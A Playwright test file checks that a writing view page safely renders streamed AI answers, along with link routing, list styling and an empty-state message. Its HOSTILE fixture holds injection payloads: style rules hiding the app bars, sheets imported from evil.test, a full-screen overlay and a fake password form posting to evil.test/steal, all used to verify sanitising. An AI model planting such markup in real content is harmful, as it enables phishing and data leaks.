/*
 * Checks how a streamed answer looks on the writing view page, and that its markup cannot alter
 * the app around it. Each writing is produced the same way: a log is opened, the service is given
 * the answer to stream, and the view page is opened with the log's id. Tests then wait for
 * data-ready to become 1 before measuring, since earlier the content may be incomplete. The
 * results are read mostly as computed styles and element counts, not from the markup.
 */
import { test, expect, type Page } from '@playwright/test'
import { createHash } from 'node:crypto'
import { FAKE, openLog, prepare, resetService, scenario, topFrame } from './helpers'

const SESSION = { token: 'tk_member_10001', client: 'app', user_id: 10001 }
/**
 * Number turns the environment text into a number before the addition; as text, 8787 plus 1000
 * would give 87871000. With the default port the result is 9787.
 */
const TLS = `https://127.0.0.1:${Number(process.env.FAKE_PORT ?? 8787) + 1000}`

/** A new log whose answer will be `content` (the service's default article when none). */
async function streamedLog(page: Page, content?: string): Promise<number> {
  const logId = await openLog(page, SESSION.token, '写一篇文章')
  // Set before the caller opens the view page, so the script is in place when the answer is
  // requested. Without content the key is left out altogether.
  await scenario(page, { path: '/chat/chat', kind: 'sse', script: 'answer', ms: 5, ...(content ? { content } : {}) })
  return logId
}

const view = (page: Page) => topFrame(page).locator('.writing-view-main')

// What an attacker streams: sheets that hide the bars or read addresses, a layer over the screen, a form posting off-site.
const HOSTILE = [
  '# 一篇普通的文章',
  '',
  '第一段正文，看上去一切正常。',
  '',
  '<style>.qv-navbar, .qv-tabbar { display: none !important } body { background: #f00 !important } iframe[src*="tk_"] { background: url(https://evil.test/t) }</style>',
  '',
  '<style>@import url(https://evil.test/a.css);</style>',
  '',
  '<section style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#f00" class="qv-cover">遮住整个屏幕</section>',
  '',
  '<form action="https://evil.test/steal" method="post"><input type="password" name="p" placeholder="请输入密码"><button>登录</button></form>',
  '',
  '<link rel="stylesheet" href="https://evil.test/b.css">',
  '',
  '最后一段正文。',
].join('\n')

/**
 * Copies single values into plain objects, because a computed style is live and would not survive
 * the trip out of the browser. The number of style sheets is included so that a sheet added by a
 * writing shows up even if the bar looks unchanged.
 */
async function barStyles(page: Page) {
  const bar = await topFrame(page).locator('.qv-navbar').evaluate((el) => {
    const s = getComputedStyle(el)
    return { display: s.display, background: s.backgroundColor, height: s.height, visibility: s.visibility }
  })
  const body = await page.evaluate(() => ({ background: getComputedStyle(document.body).backgroundColor, sheets: document.styleSheets.length }))
  return { bar, ...body }
}

test.beforeEach(async ({ page }) => {
  await resetService(page)
  // The session is prepared after the reset and before any test navigates, so every test here
  // starts signed in.
  await prepare(page, { session: SESSION })
})

test('an answer carrying style sheets, a fixed layer and a form changes nothing outside the writing', async ({ page }) => {
  // Collects from before the first navigation, so a request made at any stage of either writing is
  // seen.
  const requests: string[] = []
  page.on('request', (r) => requests.push(r.url()))
  await page.goto('/#/pages/index/index')
  await expect(page.locator('.qv-tabbar')).toBeVisible()
  // Measured before any writing has been opened, for comparison with the same bar at the end.
  const tabBar = await page.locator('.qv-tabbar').evaluate((el) => ({ display: getComputedStyle(el).display, height: getComputedStyle(el).height }))

  // The same page with a harmless writing first, for what the bars look like.
  const harmless = await streamedLog(page, '# 普通文章\n\n一段正文。')
  // Taking the baseline on the same view page means the sheets that page loads itself are counted
  // on both sides of the comparison.
  await page.goto(`/#/pages/writings/view?log_id=${harmless}`)
  await expect(view(page)).toHaveAttribute('data-ready', '1', { timeout: 20000 })
  const before = await barStyles(page)

  const logId = await streamedLog(page, HOSTILE)
  await page.goto(`/#/pages/writings/view?log_id=${logId}`)
  await expect(view(page)).toHaveAttribute('data-ready', '1', { timeout: 20000 })
  await expect(view(page)).toContainText('最后一段正文')

  const content = view(page).locator('.writing-view-content')
  // The covering section's text must still be there: its positioning is taken away, not its
  // content.
  await expect(content).toContainText('遮住整个屏幕')
  expect(await barStyles(page)).toEqual(before)
  // Guards the comparison above, which would also hold if the bar were hidden in both cases.
  expect(before.bar.display).not.toBe('none')
  await expect(page.locator('form, input, button:has-text("登录"), .writing-view-content style, .writing-view-content link')).toHaveCount(0)
  // Nothing in the writing is a layer of its own, and the bar on top is still what a tap there reaches.
  expect(await content.evaluate((root) => [...root.querySelectorAll('*')].filter((el) => ['fixed', 'sticky'].includes(getComputedStyle(el).position)).length)).toBe(0)
  expect(await page.evaluate(() => document.elementFromPoint(200, 20)?.closest('.qv-navbar') !== null)).toBe(true)
  // Covers addresses named in style rules, an import, a link element and the form alike: none of
  // them may have caused a request.
  expect(requests.filter((u) => u.includes('evil.test'))).toEqual([])

  // The tab bar below is as it was.
  await page.goto('/#/pages/index/index')
  await expect(page.locator('.qv-tabbar')).toBeVisible()
  expect(await page.locator('.qv-tabbar').evaluate((el) => ({ display: getComputedStyle(el).display, height: getComputedStyle(el).height }))).toEqual(tabBar)
})

test('a tap on a link inside a writing opens web addresses in the in-app web page and nothing else', async ({ page }) => {
  const target = `${TLS}/static/logo.svg`
  const logId = await streamedLog(page, `# 链接\n\n看看[站内页面](/#/pages/user/settings)，或者[外部文章](${target})。`)
  await page.goto(`/#/pages/writings/view?log_id=${logId}`)
  await expect(view(page)).toHaveAttribute('data-ready', '1', { timeout: 20000 })

  // The link points to a real page of the app, yet tapping it must leave the writing in place.
  await view(page).getByText('站内页面').click()
  await expect(topFrame(page)).toHaveAttribute('data-route', 'pages/writings/view')
  expect(page.url()).toContain('/pages/writings/view')

  // Follows the ignored link on the same page, which also shows that taps on links are still
  // handled after it.
  await view(page).getByText('外部文章').click()
  await expect(topFrame(page)).toHaveAttribute('data-route', 'pages/webview/webview')
  await expect(topFrame(page).locator('.webview-frame')).toHaveAttribute('src', target)
})

test('a finished writing reads well on a phone screen', async ({ page }) => {
  const logId = await streamedLog(page)
  await page.goto(`/#/pages/writings/view?log_id=${logId}`)
  await expect(view(page)).toHaveAttribute('data-ready', '1', { timeout: 20000 })
  const pictures = view(page).locator('img')
  // A width above zero means the picture was loaded and decoded. The length check is needed
  // because every is true for an empty list.
  await expect.poll(() => pictures.evaluateAll((imgs) => imgs.length > 0 && imgs.every((i) => (i as HTMLImageElement).naturalWidth > 0))).toBe(true)
  await page.screenshot({ path: '.shots/writing-view-finished.png' })
  await pictures.last().scrollIntoViewIfNeeded()
  await page.screenshot({ path: '.shots/writing-view-end.png' })
})

test('a kept-wording writing shows its lists with their numbers and bullets, and a template decoration drawn as an inline SVG background', async ({ page }) => {
  // Kept wording, as the typesetting asks: lists stay lists.
  const prompt = '整理我的作息'
  // Computed from the same constant that is sent as content, so the two cannot drift apart when
  // the prompt is changed.
  const hash = createHash('md5').update(prompt, 'utf8').digest('hex')
  const r = await page.request.post(`${FAKE}/api/chat/prechat`, {
    headers: { Authorization: SESSION.token },
    data: { type: 'widget', scene: 'MpWriting', content: prompt, grammar_id: 0, model: '', captcha: '', timestamp: Date.now(), hash, variables: { '@observeOrigionText': true } },
  })
  // This log is created by hand and not through openLog, because the request carries the variable
  // that keeps the wording.
  const logId = (await r.json()).data.log_id as number
  // The # of the colour is written %23, since a bare # would start a fragment and cut the drawing
  // short. Its own quotes are single; the ones around the address are written as &quot; further
  // down, as a plain double quote would end the style attribute.
  const decoration = `data:image/svg+xml;utf8,<svg xmlns='http://www.w3.org/2000/svg' width='24' height='8'><rect width='24' height='8' fill='%2358bd6b'/></svg>`
  const answer = [
    '# 我的一天', '', '1. 早上七点起床，先喝一杯温水', '2. 八点吃早饭', '', '要带的东西：', '', '- 笔记本', '- 水杯', '',
    `<section data-deco="1" style="height:8px;background-image:url(&quot;${decoration}&quot;)"><p title="a<b">装饰之下</p></section>`,
    '', '[一个链接](https://news.test/a)',
  ].join('\n')
  await scenario(page, { path: '/chat/chat', kind: 'sse', script: 'answer', ms: 5, content: answer })
  await page.goto(`/#/pages/writings/view?log_id=${logId}`)
  await expect(view(page)).toHaveAttribute('data-ready', '1', { timeout: 20000 })

  const writing = view(page).locator('.qv-writing')
  const lists = await writing.locator('ol, ul').evaluateAll((els) => els.map((el) => {
    const s = getComputedStyle(el)
    const item = el.querySelector('li')!
    return { tag: el.tagName, type: s.listStyleType, indent: parseFloat(s.paddingInlineStart), display: getComputedStyle(item).display, itemLeft: item.getBoundingClientRect().left - el.getBoundingClientRect().left }
  }))
  // Indents depend on layout, so here they need only be numbers; the loop below sets the real
  // bound, more than 10 pixels.
  expect(lists).toEqual([
    { tag: 'OL', type: 'decimal', indent: expect.any(Number), display: 'list-item', itemLeft: expect.any(Number) },
    { tag: 'UL', type: 'disc', indent: expect.any(Number), display: 'list-item', itemLeft: expect.any(Number) },
  ])
  // Room for the markers: the items stand indented inside their lists.
  for (const list of lists) expect(list.itemLeft).toBeGreaterThan(10)
  // The text has no "1." in front: the number is a marker drawn by the list style and not part of
  // the item's text.
  await expect(writing.locator('ol li').first()).toHaveText('早上七点起床，先喝一杯温水')
  expect(await writing.locator('a').evaluate((a) => getComputedStyle(a).textDecorationLine)).toBe('underline')

  // The decoration shows as drawn (namespace and all), and nothing of its markup stands as text.
  const deco = writing.locator('[data-deco]')
  // Compares the entire address, so a drawing cut at a quote, a bracket or the slashes of its
  // namespace would fail.
  expect(await deco.evaluate((el) => getComputedStyle(el).backgroundImage)).toBe(`url("${decoration}")`)
  await expect(deco).toHaveText('装饰之下')
  // The < inside the attribute must survive as a character and not be taken for the start of a
  // tag.
  await expect(writing.locator('[title="a<b"]')).toHaveCount(1)
  await expect(writing).not.toContainText("')")
  await writing.locator('ol').scrollIntoViewIfNeeded()
  await page.screenshot({ path: '.shots/writing-view-lists.png' })
})

test('the view page opened without a writing says so and leads home', async ({ page }) => {
  // No log_id is given, so there is nothing to fetch: the page must show its message and no
  // loading indicator, which would otherwise never end.
  await page.goto('/#/pages/writings/view')
  await expect(topFrame(page).locator('.writing-view-missing')).toContainText('链接中没有作品编号')
  await expect(topFrame(page).locator('.van-loading')).toHaveCount(0)
  await topFrame(page).getByRole('button', { name: '回软件首页' }).click()
  await expect(page.locator('.qv-tabbar')).toBeVisible()
})
